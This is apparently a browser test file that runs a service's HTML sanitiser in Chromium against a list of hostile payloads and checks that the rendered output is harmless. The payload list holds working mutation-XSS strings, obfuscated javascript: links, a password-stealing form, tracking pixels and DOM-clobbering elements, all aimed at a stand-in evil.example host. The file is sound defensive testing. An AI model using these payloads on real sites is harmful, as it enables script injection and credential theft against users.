// The service HTML sanitiser against hostile payloads in real Chromium: what
// the program's pages would show of each, checked as rendered DOM.
import { afterAll, beforeAll, expect, test } from 'vitest'
import { existsSync } from 'node:fs'
import { fileURLToPath } from 'node:url'
import { openBrowser, type BrowserSession } from './support/browser.ts'
import { startStandin, type Standin } from '../standin/server.ts'

/**
 * Resolved from this file's own URL, so the working directory of the test run does not matter.
 */
const HARNESS = fileURLToPath(new URL('../dist-harness', import.meta.url))

let standin: Standin
let browser: BrowserSession
/**
 * The route handler in beforeAll appends each foreign address here; the first test expects the
 * list to be empty after all payloads have been rendered.
 */
const outside: string[] = []

beforeAll(async () => {
  // Checked before anything is started. When it throws, standin and browser are still undefined,
  // which is why afterAll closes them with optional chaining.
  if (!existsSync(HARNESS)) throw new Error('dist-harness/ is missing: run `npx vite build -c vite.harness.config.ts`')
  standin = await startStandin({ port: 0, staticDirs: { '/': HARNESS } })
  browser = await openBrowser()
  await browser.context.route('**/*', (route) => {
    const url = route.request().url()
    if (url.startsWith(standin.url) || url.startsWith('data:') || url.startsWith('blob:')) return route.continue()
    outside.push(url)
    return route.abort()
  })
  await browser.page.goto(`${standin.url}/sanitize.html`)
  // The harness page sets window.sanitizer from its own script, and the tests call it directly, so
  // its presence is awaited here.
  await browser.page.waitForFunction(() => !!window.sanitizer)
})
afterAll(async () => {
  await browser?.close()
  await standin?.close()
})

const EVIL = 'https://evil.example'

/** name, payload, and a selector that must match in the result where something harmless is to be kept. */
const PAYLOADS: [string, string, string?][] = [
  ['full-window fixed link', `<a href="${EVIL}/x" style="position:fixed;inset:0;z-index:2147483647;opacity:0" class="ant-btn">.</a>`, 'a[target="_blank"]'],
  ['style with url()', `<p style="background:url(${EVIL}/t.png);color:red">红</p>`, 'p[style="color: red"]'],
  ['style with an escaped url()', `<p style="background-image:u\\72l(${EVIL}/t.png)">x</p>`],
  ['style with an import comment', `<p style="color:red/**/;background:url(${EVIL}/c.png)">x</p>`],
  ['srcset', `<img srcset="${EVIL}/a.png 1x, ${EVIL}/b.png 2x" alt="a">`],
  ['picture source', `<picture><source srcset="${EVIL}/a.webp"><img src="${EVIL}/a.png"></picture>`],
  ['video from another origin', `<video src="${EVIL}/v.mp4" poster="${EVIL}/p.png" autoplay></video>`],
  ['video source from another origin', `<video><source src="${EVIL}/v.mp4" type="video/mp4"></video>`],
  ['audio from another origin', `<audio src="${EVIL}/a.mp3" autoplay></audio>`],
  ['image from another origin', `<img src="${EVIL}/pixel.gif">`],
  ['protocol-relative image', '<img src="//evil.example/pixel.gif">'],
  ['svg data image', `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg'><image href='${EVIL}/s.png'/></svg>">`],
  ['image from the service', '<img src="/api/static/notice.png" alt="通知">', 'img[alt="通知"][src$="/api/static/notice.png"]'],
  ['inline png picture', '<img alt="p" src="data:image/png;base64,iVBORw0KGgo=">', 'img[src^="data:image/png"]'],
  ['legacy background attribute', `<table background="${EVIL}/bg.png"><tr><td background="${EVIL}/td.png">x</td></tr></table>`],
  ['mXSS: svg style', '<svg></p><style><a id="</style><img src=1 onerror=window.__xss=1>">'],
  ['mXSS: math mglyph', '<math><mi><mglyph><style><img src=x onerror=window.__xss=1>'],
  ['mXSS: noscript title', '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">'],
  ['mXSS: nested forms', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__xss=1>'],
  ['mXSS: xmp title', '<xmp><p title="</xmp><img src=x onerror=window.__xss=1>">'],
  ['javascript: link', '<a href="javascript:window.__xss=1">a</a>'],
  ['javascript: link with a tab', '<a href="jav&#x09;ascript:window.__xss=1">a</a>'],
  ['javascript: link with blanks', '<a href="  javascript:window.__xss=1">a</a>'],
  ['data: link', '<a href="data:text/html,<script>parent.__xss=1</script>">a</a>'],
  ['blob: link', `<a href="blob:${EVIL}/0b4f">a</a>`],
  ['relative link into the program', '<a href="#/account">a</a>'],
  ['mail link keeps no target', '<a href="mailto:ops@example.com" target="_top">mail</a>', 'a[href^="mailto:"]:not([target])'],
  ['form', `<form action="${EVIL}/steal" method="post"><input name="password"><button>OK</button></form>`],
  ['formaction button', `<button formaction="${EVIL}/x">OK</button>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
  ['base', `<base href="${EVIL}/">`],
  ['link stylesheet', `<link rel="stylesheet" href="${EVIL}/s.css">`],
  ['style element', `<style>@import url(${EVIL}/s.css); body{display:none}</style>`],
  ['iframe', `<iframe src="${EVIL}/"></iframe>`],
  ['object and embed', `<object data="${EVIL}/x.swf"></object><embed src="${EVIL}/x.swf">`],
  ['element id desktopBridge', '<img id="desktopBridge" alt="b">'],
  ['element name desktopBridge', '<form name="desktopBridge"></form><a name="desktopBridge" href="#">b</a>'],
  ['dialog that opens itself', '<dialog open style="position:fixed;inset:0">x</dialog>'],
  ['popover', '<div popover="manual" id="p">x</div><a popovertarget="p">b</a>'],
  ['download link', `<a href="${EVIL}/setup.exe" download>get</a>`, 'a[href]:not([download])'],
  ['ping', `<a href="https://example.com/" ping="${EVIL}/track">a</a>`, 'a[href="https://example.com/"]:not([ping])'],
]

/** Everything the result must never hold, as rendered by Chromium. */
function violations(html: string, origin: string): string[] {
  // The test ships this function to the page as source text. It may therefore use only its two
  // parameters and browser globals; a reference to a constant or import of this module would throw
  // there.
  const box = document.createElement('div')
  box.innerHTML = html
  const found: string[] = []
  const banned = 'script,iframe,frame,frameset,object,embed,form,input,button,textarea,select,meta,link,base,style,svg,math,template,dialog,noscript'
  for (const el of box.querySelectorAll(banned)) found.push(`element ${el.tagName}`)
  for (const el of box.querySelectorAll('*')) {
    for (const attr of el.getAttributeNames()) {
      const value = el.getAttribute(attr) ?? ''
      if (attr.startsWith('on')) found.push(`handler ${attr}`)
      // The presence of one of these attributes counts, whatever its value: the class ant-btn on
      // the full-window link is as much a violation as a srcset.
      if (['class', 'id', 'name', 'srcset', 'background', 'ping', 'download', 'popover', 'popovertarget', 'formaction', 'action'].includes(attr)) found.push(`attribute ${attr}`)
      // A backslash or a comment opening is enough, because CSS escapes can spell a word without
      // its letters: u\72l( is read as url( but does not match the plain word. A value such as
      // "color: red" passes.
      if (attr === 'style' && /url|position|inset|z-index|display|opacity|\\|\/\*/i.test(value)) found.push(`style ${value}`)
      // An href needs one of these four schemes, so a relative "#/account" is reported as well;
      // for that payload the result has to drop the href.
      if (attr === 'href' && !/^(https?|mailto|tel):/i.test(value.trim())) found.push(`href ${value}`)
      // The slash after the origin matters: without it, port 5000 would also match an address on
      // port 50001. A relative src is reported too, so the service's picture must come out with
      // its full address. SVG is absent from the accepted data: types.
      if ((attr === 'src' || attr === 'poster') && !(value.startsWith(origin + '/') || /^data:image\/(png|jpe?g|gif|webp|bmp);/i.test(value))) found.push(`${attr} ${value}`)
    }
  }
  return found
}

test('every hostile payload comes out harmless in Chromium, and what is harmless is kept', async () => {
  const page = browser.page
  const results = await page.evaluate(
    ({ payloads, check }) => {
      // Arguments of evaluate are serialised, so a function cannot cross as itself. Its text does,
      // and is turned back into a function here.
      const judge = new Function('html', 'origin', `return (${check})(html, origin)`) as (h: string, o: string) => string[]
      const out = document.getElementById('out')!
      return payloads.map(([name, html, keep]) => {
        const safe = window.sanitizer.safe(html)
        // Inserted into the live document, so that surviving loads and handlers really run there;
        // judge parses the same string again in an element of its own.
        out.innerHTML = safe
        // Without a selector there is nothing that must survive, and an empty result is accepted.
        const kept = keep ? out.querySelector(keep) !== null : true
        return { name, safe, kept, bad: judge(safe, location.origin) }
      })
    },
    { payloads: PAYLOADS, check: violations.toString() },
  )
  // Soft expectations let the loop go on after a failure, so one run reports all payloads that
  // fail, each with its output.
  for (const r of results) {
    expect.soft(r.bad, `${r.name}: ${r.safe}`).toEqual([])
    expect.soft(r.kept, `${r.name} keeps its harmless part: ${r.safe}`).toBe(true)
  }
  // elements named desktopBridge, inserted raw, never pass for the bridge
  await page.evaluate(() => {
    document.getElementById('out')!.innerHTML = '<img id="desktopBridge"><form name="desktopBridge"></form>'
  })
  // Browsers expose elements with an id or name as window properties. The "object" proves that
  // this happened here; only then does the false from hasBridge mean anything.
  expect(await page.evaluate(() => [typeof (window as unknown as Record<string, unknown>).desktopBridge, window.sanitizer.hasBridge()]))
    .toEqual(['object', false])
  // The script payloads set this flag on the window, so undefined means that none of them had run
  // by now.
  expect(await page.evaluate(() => (window as unknown as { __xss?: unknown }).__xss)).toBeUndefined()
  expect(outside).toEqual([])
})

test('without a usable sanitiser the text alone is shown', async () => {
  const page = await browser.context.newPage()
  // a page whose DOM lacks what the sanitiser needs
  await page.addInitScript(() => {
    // An init script runs before the page's own scripts, so the sanitiser finds the method missing
    // from the start.
    Object.defineProperty(DOMImplementation.prototype, 'createHTMLDocument', { value: undefined })
  })
  await page.goto(`${standin.url}/sanitize.html`)
  await page.waitForFunction(() => !!window.sanitizer)
  const shown = await page.evaluate(() => window.sanitizer.safe('<b>停机</b> <img src=x onerror=alert(1)>通知 &amp; <script>alert(2)</script>'))
  // Tags go, and so does the script's content, leaving the blank before it at the end. The
  // remaining source text is escaped once more: the & of "&amp;" becomes "&amp;", which gives
  // "&amp;amp;".
  expect(shown).toBe('停机 通知 &amp;amp; ')
  await page.close()
})
